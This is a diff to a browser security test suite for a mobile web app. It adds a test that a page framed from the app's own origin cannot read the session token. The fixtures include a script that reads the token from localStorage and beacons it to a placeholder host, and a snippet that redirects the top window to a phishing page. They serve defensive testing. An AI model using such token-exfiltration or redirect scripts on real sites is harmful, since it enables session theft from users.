@@ -1,7 +1,8 @@
 // Files from another host that pretend to be the document or picture a page asks for: an HTML page
 // that reads the token from the app's storage and sends it home. Whatever the page downloads (an
 // article's attachment, a standard's, a note export, the invitation poster), nothing of it runs
-// with the app's origin, and no window opens on it.
+// with the app's origin, and no window opens on it. A page that the web page frames from the app's
+// own origin runs, but without the app's storage.
 import { beforeAll, describe, expect, it } from 'vitest'
 import type { Page, Route } from 'playwright-core'
 import { newAccount, serviceCall, storeToken } from './support/service'
@@ -19,11 +20,19 @@ const TAKEOVER_PAGE = `<!doctype html><html><body style="margin:0"><h1>文档</h
   try { top.location.href = '${ELSEWHERE}/phish' } catch (e) {}
 </script></body></html>`
 
+// A page served from the app's own origin that tries to read the session and send it home.
+const OWN_ORIGIN_PAGE = `<!doctype html><html><body><h1>活动</h1><script>
+  var t;
+  try { t = localStorage.getItem('token') || 'none' } catch (e) { t = 'denied' }
+  new Image().src = '${ELSEWHERE}/collect?own=' + encodeURIComponent(t);
+</script></body></html>`
+
 const ARTICLE = '/pages_article/pages/articleDetail/articleDetail'
 const STANDARD = '/pages_standard/standardDetail/standardDetail'
 const NOTE_EXPORTS = '/pages_mine/pages/noteTaking/noteTaking'
 const INVITE = '/pages_mine/pages/invite/invite'
 const PREVIEW = '/pages_mine/pages/noteTaking/noteTakingDetail'
+const WEB_PAGE = '/pages_setting/pages/webView/webView'
 const PDF_VIEWER = 'chrome-extension://mhjfbmdgcfjbbpaeojofohoefgiehjai/'
 
 /** Rewrites the JSON reply of the service at `path` before the app sees it. */
@@ -122,6 +131,17 @@ describe('files from another host', () => {
     expect(await preview.locator('object, embed, iframe').count()).toBe(0)
     expect(page.frames().map((f) => f.url()).filter((u) => u.startsWith(ELSEWHERE) || u.startsWith('blob:'))).toEqual([])
     await preview.getByText('该文档不是PDF，无法预览').waitFor({ timeout: 5000 })
+  })
+
+  it('of the app’s own origin, framed in the web page, cannot read the session', async () => {
+    const { page, baseUrl } = phone()
+    await page.unrouteAll({ behavior: 'ignoreErrors' })
+    collected.length = 0
+    await page.route(`${baseUrl}/cdn/activity.html`, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: OWN_ORIGIN_PAGE }))
+    await phone().open(`${WEB_PAGE}?url=${encodeURIComponent(`${baseUrl}/cdn/activity.html`)}`)
+    await page.frameLocator(`[data-route="${WEB_PAGE}"] iframe`).getByText('活动').waitFor()
+    await expect.poll(() => collected, { timeout: 5000 }).toEqual(['?own=denied'])
+    expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(token))
   })
 
   it('still opens a real PDF, in the browser’s viewer', async () => {
